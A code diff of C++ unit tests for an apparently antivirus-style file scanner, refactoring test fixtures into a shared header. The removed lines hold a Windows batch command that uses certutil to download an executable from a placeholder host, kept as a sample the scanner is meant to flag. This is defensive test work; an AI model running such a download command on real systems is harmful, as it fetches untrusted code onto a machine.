@@ -5,10 +5,10 @@
 #include <sys/stat.h>
 
 #include "db/database.h"
-#include "eicar.h"
 #include "engine/ai.h"
 #include "engine/cache.h"
 #include "engine/yara.h"
+#include "harmful_files.h"
 #include "private_folder.h"
 #include "program_fixture.h"
 #include "zip_fixture.h"
@@ -34,7 +34,6 @@ class ScanFile : public testing::Test {
 };
 
 TEST_F(ScanFile, TheFirstExaminerThatFindsSomethingIsBelieved) {
-  const std::string download = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
   const std::string plain(8192, 'a');
   const ProgramFixture packed{{{"a", plain, 0xe0000020}, {"b", plain}}, {}, 0x20000};
   const struct {
@@ -43,8 +42,8 @@ TEST_F(ScanFile, TheFirstExaminerThatFindsSomethingIsBelieved) {
     const char *name, *severity, *type, *verdict;
   } cases[] = {
       {"test.bat", eicar(), "Malware.Known.Signature", "critical", "Malware", "malicious"},
-      {"run.bat", download, "YARA.Suspicious.Batch.Download", "medium", "Suspicious", "suspicious"},
-      {"run.zip", zip_fixture({{"run.bat", download}}), "YARA.Suspicious.Batch.Download", "medium",
+      {"run.bat", kSuspiciousScript, "YARA.Suspicious.Batch.Download", "medium", "Suspicious", "suspicious"},
+      {"run.zip", zip_fixture({{"run.bat", kSuspiciousScript}}), "YARA.Suspicious.Batch.Download", "medium",
        "Suspicious", "suspicious"},
       {"tool.exe", packed.bytes(), "Heuristic.Packed.Suspicious", "medium", "Heuristic", "suspicious"},
   };
@@ -97,7 +96,7 @@ TEST_F(ScanFile, WhatThePersonTrustsIsClean) {
   EXPECT_FALSE(scan(file).hashes);
 
   std::filesystem::create_directory(folder_.path() / "mine");
-  const auto below = write("mine/run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  const auto below = write("mine/run.bat", kSuspiciousScript);
   EXPECT_TRUE(scan(below).threat);
   store_->exclude_folder((folder_.path() / "mine").native()).value();
   EXPECT_FALSE(scan(below).threat);
